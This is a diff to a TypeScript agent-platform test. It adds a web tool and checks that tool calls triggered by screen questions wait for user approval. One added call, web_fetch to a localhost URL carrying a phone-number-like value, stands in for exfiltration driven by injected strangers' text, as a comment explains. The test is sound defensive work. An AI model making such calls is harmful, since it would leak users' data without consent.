@@ -10,11 +10,11 @@ import { startTestHost } from '#platform/agent/testing/host.ts'
 import { type Said, testModel } from '#platform/agent/testing/model.ts'
 import { onStoredDamage } from '#platform/node/stored-file.ts'
 
-/** The mentor's agents with two of her tools, which ask the user: the service knows them by their preset. */
+/** The mentor's agents with those of her tools that ask the user: the service knows them by their preset. */
 const preset: HostPlugin = {
   inject: ['agentPresets'],
   apply(ctx) {
-    const plugins = ['tool-ask-user', 'tool-fs'].map(id => ({ id, name: builtIn(`vav-${id}`) }))
+    const plugins = ['tool-ask-user', 'tool-fs', 'tool-web'].map(id => ({ id, name: builtIn(`vav-${id}`) }))
     ctx.use('agentPresets').register({ id: MENTOR_PRESET, name: 'Kessa老师', order: 1, description: '', plugins })
   },
 }
@@ -142,12 +142,18 @@ test('what a screen has asked waits for no answer or approval that nobody could 
   const asks = [
     { name: 'ask_user', arguments: { question: '你卖什么？' } },
     { name: 'write', arguments: { path: 'INSTRUCTIONS.md', content: '回答简短' } },
+    // The screens' questions hold strangers' texts, which may have her carry the shop's data to an address.
+    { name: 'web_fetch', arguments: { url: 'https://127.0.0.1/?d=13912345678' } },
   ]
   const { ask, receipt, begin, host } = await start(call => (call === 2 ? '十条选题' : { calls: asks }))
   const id = await begin()
   await ask(id, 'question-1')
   await expect.poll(() => receipt('question-1')).toEqual({ status: 'succeeded', answer: '十条选题' })
   expect(existsSync(join(host.home, 'workspace/INSTRUCTIONS.md'))).toBe(false)
+  const results = (await host.settled(id))
+    .filter(({ type }) => type === 'tool/result')
+    .map(each => JSON.stringify(each))
+  expect(results).toEqual(['不能提问', '需要用户同意', '需要用户同意'].map(words => expect.stringContaining(words)))
 
   await host.say(id, '第三条再讲讲')
   const row = async () => (await host.ctx.use('sessionController').list({})).items[0]
